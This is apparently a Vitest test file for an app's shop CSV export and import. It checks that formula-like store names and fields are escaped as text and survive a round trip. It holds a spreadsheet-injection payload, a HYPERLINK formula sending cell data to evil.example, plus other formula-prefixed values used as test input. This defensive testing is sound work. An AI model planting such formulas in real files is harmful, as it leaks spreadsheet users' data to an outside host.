import { randomBytes } from 'node:crypto';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { parseCsv } from '../src/distributor/csv.js';
import { runExport, runImport } from '../src/distributor/importer.js';
import { reviewStoreRequest } from '../src/domain/storeRequests.js';
import { DIALECTS, freshCompany, startServer, type TestServer } from './harness.js';

const EVIL_NAME = '=HYPERLINK("http://evil.example/?d="&B2,"Buka")';

describe.each(DIALECTS)('a shop from a request, exported and imported again on %s', (dialect) => {
  let server: TestServer;
  beforeAll(async () => {
    server = await startServer(dialect);
  });
  afterAll(() => server.close());

  it('writes its formula-like texts as text, its position as numbers, and reads them back', async () => {
    const company = await freshCompany(server);
    const code = `REQ-${randomBytes(4).toString('hex')}`;
    await server.database.db
      .insertInto('store_requests')
      .values({
        company_id: company.companyId,
        branch_id: company.branchId,
        staff_id: company.first.id,
        request_code: code,
        name: EVIL_NAME,
        owner_name: '@SUM(1+1)',
        telephone: '+62812',
        address: '-2+3',
        latitude: -6.91,
        longitude: 107.61,
        channel: 'RITEL',
        province_id: '32',
        city_id: '3273',
        district_id: '327301',
        village_id: '3273011001',
        image: null,
        status: 'Need Approval',
        notes: null,
        requested_at: new Date().toISOString(),
        reviewed_at: null,
        store_id: null,
      })
      .execute();
    const { storeId } = await server.database.db
      .transaction()
      .execute((trx) => reviewStoreRequest(trx, code, 'Approved', null));
    const ref = { ...company, name: 'PT Uji', isDemo: false };

    const exported = await runExport(server.database.db, ref, 'stores');
    const line = exported.split('\r\n').find((l) => l.startsWith(`ID${storeId},`));
    expect(line).toBe(
      `ID${storeId},"'=HYPERLINK(""http://evil.example/?d=""&B2,""Buka"")",'@SUM(1+1),'+62812,'-2+3,RITEL,-6.91,107.61,3273011001`,
    );
    const record = parseCsv(exported).records.find((r) => r.values[0] === `ID${storeId}`);
    expect(record?.values.slice(1, 5)).toEqual([EVIL_NAME, '@SUM(1+1)', '+62812', '-2+3']);

    const again = await runImport(server.database.db, ref, 'stores', exported, {
      dryRun: false,
      hashCost: 4,
    });
    // Shops without a code take the one they were exported under; nothing else moves.
    expect(again).toMatchObject({ problems: [], added: 0, removed: 0 });
    const shop = await server.database.db
      .selectFrom('stores')
      .select(['code', 'name', 'owner_name', 'telephone', 'address', 'latitude'])
      .where('id', '=', storeId ?? 0)
      .executeTakeFirstOrThrow();
    expect(shop).toEqual({
      code: `ID${storeId}`,
      name: EVIL_NAME,
      owner_name: '@SUM(1+1)',
      telephone: '+62812',
      address: '-2+3',
      latitude: -6.91,
    });
    // The same lines, though a shop given its code may now sort elsewhere.
    const lines = (text: string) => text.split('\r\n').sort();
    expect(lines(await runExport(server.database.db, ref, 'stores'))).toEqual(lines(exported));
  });
});
